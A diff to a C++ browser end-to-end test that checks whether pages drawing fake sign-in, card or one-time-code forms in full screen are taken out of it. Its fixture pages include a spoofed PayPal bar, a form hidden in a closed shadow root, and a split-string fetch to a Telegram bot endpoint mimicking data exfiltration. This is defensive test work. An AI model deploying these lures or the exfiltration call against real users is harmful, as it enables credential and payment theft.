@@ -358,18 +358,19 @@ TEST_F(WindowE2e, APageShowingASignInFormIsRefusedFullScreenAndAPlainPageIsNamed
 }
 
 // A plain page let into full screen that then draws a bar of its own and a sign-in form there is taken out
-// of full screen once the form is judged; so is one whose form comes in a frame of another site.
+// of full screen once the form is drawn or judged; so is one whose form comes in a frame of another site or
+// a closed root, one that draws card and code fields, and one whose verdict rises with what it adds.
 TEST_F(WindowE2e, APageThatDrawsASignInFormInFullScreenLeavesIt) {
   const std::string form = "<div style='position:fixed;top:0;left:0;right:0;height:40px;background:#eee'>"
                            "https://www.paypal.com/signin</div><form action='https://collect.example.net/s'>"
                            "<input name=user><input type=password name=pass><button>Log In</button></form>";
-  auto video = [](const std::string& later) {
+  auto video = [](const std::string& later, const std::string& then = "") {
     return "<!doctype html><html><head><title>video</title></head><body style='margin:0;background:rgb(20,20,20)'>"
            "<button id=full style='position:fixed;left:0;top:0;width:100%;height:100%;opacity:0'>Full</button>"
            "<script>document.getElementById('full').addEventListener('click', () => {"
            "  document.documentElement.requestFullscreen().then(() => { document.title = 'full';"
            "    document.getElementById('full').remove(); document.body.insertAdjacentHTML('beforeend', " +
-           base::json(later).dump() + "); }, () => { document.title = 'refused'; });"
+           base::json(later).dump() + "); " + then + " }, () => { document.title = 'refused'; });"
            "});document.addEventListener('fullscreenchange', () => {"
            "  if (!document.fullscreenElement) document.title = 'left'; });</script></body></html>";
   };
@@ -377,6 +378,27 @@ TEST_F(WindowE2e, APageThatDrawsASignInFormInFullScreenLeavesIt) {
   server_.route("/video-framed", [&](const qt::HttpRequest&) {
     return qt::HttpResponse::text(200, video("<iframe src='" + server_.url("/form").replace(7, 9, "localhost") +
                                              "' style='width:50vw;height:50vh'></iframe>"),
+                                  "text/html");
+  });
+  // The form in a closed root the page attaches once full screen, where no walk of the page finds it.
+  server_.route("/video-closed-root", [&](const qt::HttpRequest&) {
+    return qt::HttpResponse::text(200, video("<div id=box></div>", "document.getElementById('box').attachShadow("
+                                                                   "{mode: 'closed'}).innerHTML = " + base::json(form).dump() + ";"),
+                                  "text/html");
+  });
+  // Fields for a card and a one-time code, no password.
+  server_.route("/video-card", [&](const qt::HttpRequest&) {
+    return qt::HttpResponse::text(200, video("<form action='https://collect.example.net/pay'><input name=card "
+                                             "autocomplete=cc-number placeholder='Card number'><input name=code "
+                                             "autocomplete=one-time-code placeholder=Code><button>Pay</button></form>"),
+                                  "text/html");
+  });
+  // No field at all: what it adds once full screen sends form data to a Telegram bot, a possible
+  // impersonation (the bot's address is put together then, so that the page asks for nothing before).
+  server_.route("/video-exfil", [&](const qt::HttpRequest&) {
+    return qt::HttpResponse::text(200, video("<p>Loading your reward" + std::string(120, '.') + "</p>",
+                                             "document.body.insertAdjacentHTML('beforeend', '<script>fetch(\"https://api.tele'"
+                                             " + 'gram.org/bot7000:AAE/sendMessage\", {method: \"POST\"})</' + 'script>');"),
                                   "text/html");
   });
   server_.route("/form", [&](const qt::HttpRequest&) {
@@ -395,12 +417,26 @@ TEST_F(WindowE2e, APageThatDrawsASignInFormInFullScreenLeavesIt) {
       return is_type(m, "tab") && m["tab"].value("title", "") == title;
     });
   };
-  for (const char* path : {"/video", "/video-framed"}) {
+  // Shown: its report came and the gate is open (once the host is remembered clean, the gate opens at the
+  // load's start and says nothing new).
+  auto shown = [&](std::size_t after, const std::string& url) {
+    if (!b().wait_for_message_after(after, [&](const base::json& m) {
+          return is_type(m, "report") && m["report"].value("url", "") == url;
+        }))
+      return false;
+    return eventually([&] {
+      std::string state;
+      for (const auto& m : b().messages())
+        if (is_type(m, "gate")) state = m.value("state", "");
+      return state == "open";
+    });
+  };
+  for (const char* path : {"/video", "/video-framed", "/video-closed-root", "/video-card", "/video-exfil"}) {
     SCOPED_TRACE(path);
     const std::string url = server_.url(path);
     std::size_t mark = b().messages().size();
     b().send(base::json{{"cmd", "navigate"}, {"url", url}}.dump());
-    ASSERT_TRUE(b().wait_gate_open(url, mark));
+    ASSERT_TRUE(shown(mark, url));
     ASSERT_TRUE(b().wait_for_message_after(mark, [&](const base::json& m) {
       return is_type(m, "document.ready") && m.value("url", "") == url;
     }));
